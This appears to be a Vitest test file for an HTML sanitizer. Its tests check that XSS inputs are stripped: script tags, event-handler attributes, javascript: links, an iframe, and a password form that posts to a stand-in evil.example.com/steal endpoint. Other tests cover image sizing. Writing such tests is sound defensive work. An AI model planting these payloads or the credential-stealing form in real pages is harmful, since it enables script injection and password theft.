// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'

import { sanitizeHtml } from '@/app/sanitize'

function parse(html: string): HTMLElement {
  const box = document.createElement('div')
  box.innerHTML = html
  return box
}

describe('sanitizeHtml', () => {
  it('drops scripts, event handlers, javascript: links and frames, keeping the text and safe tags', () => {
    const out = parse(
      sanitizeHtml(
        '<p><b>好</b><script>alert(1)</script></p>' +
          '<img src="x" onerror="alert(2)">' +
          '<a href="javascript:alert(3)" onclick="alert(4)">链接</a>' +
          '<iframe src="https://evil.example.com"></iframe>' +
          '<div onmouseover="alert(5)">文字</div>',
      ),
    )
    expect(out.querySelector('script')).toBeNull()
    expect(out.querySelector('iframe')).toBeNull()
    expect(out.querySelector('b')?.textContent).toBe('好')
    expect(out.querySelector('img')?.getAttribute('onerror')).toBeNull()
    expect(out.querySelector('a')?.getAttribute('href')).toBeNull()
    expect(out.querySelector('a')?.getAttribute('onclick')).toBeNull()
    expect(out.querySelector('div')?.getAttribute('onmouseover')).toBeNull()
    expect(out.textContent).toBe('好链接文字')
  })

  it('drops style sheets, forms and every form field, keeping inline styles and the text', () => {
    const out = parse(
      sanitizeHtml(
        '<style>body{display:none}</style><p style="color:red">通知</p>' +
          '<svg><style>*{opacity:0}</style></svg>' +
          '<form action="https://evil.example.com/steal" method="post">' +
          '<label>密码<input type="password" name="pwd"></label><textarea name="t">说明</textarea>' +
          '<select name="s"><option>选项</option></select>' +
          '<button formaction="https://evil.example.com/b">提交</button></form>',
      ),
    )
    for (const tag of ['style', 'form', 'input', 'textarea', 'select', 'option', 'button']) {
      expect(out.querySelector(tag), tag).toBeNull()
    }
    expect(out.innerHTML).not.toContain('evil.example.com')
    expect(out.querySelector('p')?.style.color).toBe('red')
    expect(out.textContent).toBe('通知密码说明选项提交')
  })

  it('gives every picture full width and proportional height, upper-case tags included', () => {
    const out = parse(
      sanitizeHtml(
        '<P>图</P><IMG SRC="/a.jpg" width="800"><Img src="/b.jpg" style="border:1px solid red;width:750px">',
      ),
    )
    const imgs = Array.from(out.querySelectorAll('img'))
    expect(imgs).toHaveLength(2)
    for (const img of imgs) {
      expect(img.style.width).toBe('100%')
      expect(img.style.height).toBe('auto')
    }
    expect(imgs[1]?.style.border).toBe('1px solid red')
  })

  it('takes another picture style where a page asks for one', () => {
    const img = parse(sanitizeHtml('<img src="/a.jpg">', 'max-width:100%;height:auto')).querySelector('img')
    expect(img?.style.maxWidth).toBe('100%')
    expect(img?.style.width).toBe('')
  })

  it('gives the empty text for missing content', () => {
    expect(sanitizeHtml(undefined)).toBe('')
    expect(sanitizeHtml('')).toBe('')
  })
})
